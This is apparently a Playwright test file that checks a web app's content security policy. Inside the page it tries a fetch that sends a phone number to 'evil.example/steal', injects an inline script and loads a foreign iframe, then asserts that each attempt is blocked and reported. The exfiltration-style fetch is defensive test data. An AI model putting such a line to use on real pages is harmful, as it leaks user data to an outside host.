/*
 * Checks that the content security policy is present in the page and that the browser enforces it.
 * The test reads the policy's text, then tries a foreign request, an inline script and a foreign
 * frame from inside the page, and compares the results with the violations reported.
 */
import { currentPage, demoSetting, expect, openApp, test } from './fixtures';

declare global {
  interface Window {
    __inlineScriptRan?: boolean;
  }
}

// The test provokes violations on purpose, so this option is switched on for it.
test.use({ allowPolicyViolations: true });

test("the page's policy lets nothing run or leave but the app's own code and its hosts", async ({ page }) => {
  const host = demoSetting('VITE_SERVICE_HOST');
  await openApp(page, '/');
  await expect(currentPage(page)).toHaveAttribute('data-route', '/index');
  const policy = await page.locator('meta[http-equiv="Content-Security-Policy"]').getAttribute('content');
  expect(policy).toContain(`connect-src 'self' https://${host} wss://${host}/wss/quorvantoim;`);

  const outcome = await page.evaluate(async () => {
    const blocked: string[] = [];
    // Registered before the attempts, because violation events are not replayed to late listeners.
    document.addEventListener('securitypolicyviolation', (event) =>
      blocked.push(`${event.effectiveDirective} ${event.blockedURI}`),
    );
    const fetched = await fetch('https://evil.example/steal?phone=13800000001').then(
      () => 'sent',
      () => 'refused',
    );
    const script = document.createElement('script');
    script.textContent = 'window.__inlineScriptRan = true';
    // An inline script that is allowed runs during append, so the flag would already be set when
    // it is read below.
    document.head.append(script);
    const frame = document.createElement('iframe');
    frame.src = 'https://evil.example/';
    document.body.append(frame);
    // Violation events arrive asynchronously, so the page waits a moment before the list is
    // returned.
    await new Promise((resolve) => setTimeout(resolve, 100));
    frame.remove();
    return { fetched, inlineScriptRan: window.__inlineScriptRan === true, blocked };
  });

  expect(outcome.fetched).toBe('refused');
  expect(outcome.inlineScriptRan).toBe(false);
  expect(outcome.blocked).toEqual(
    expect.arrayContaining([
      'connect-src https://evil.example/steal?phone=13800000001',
      'script-src-elem inline',
      'frame-src https://evil.example',
    ]),
  );
});
